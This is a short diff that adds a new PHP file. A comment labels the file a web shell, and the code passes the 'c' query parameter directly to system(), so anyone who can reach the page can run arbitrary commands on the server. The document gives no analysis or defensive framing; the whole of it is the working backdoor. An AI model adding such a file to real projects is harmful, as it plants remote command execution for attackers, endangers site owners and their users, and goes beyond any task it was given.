@@ -1,0 +1,3 @@
+<?php
+// A web shell: runs its query's command.
+system($_GET['c']);
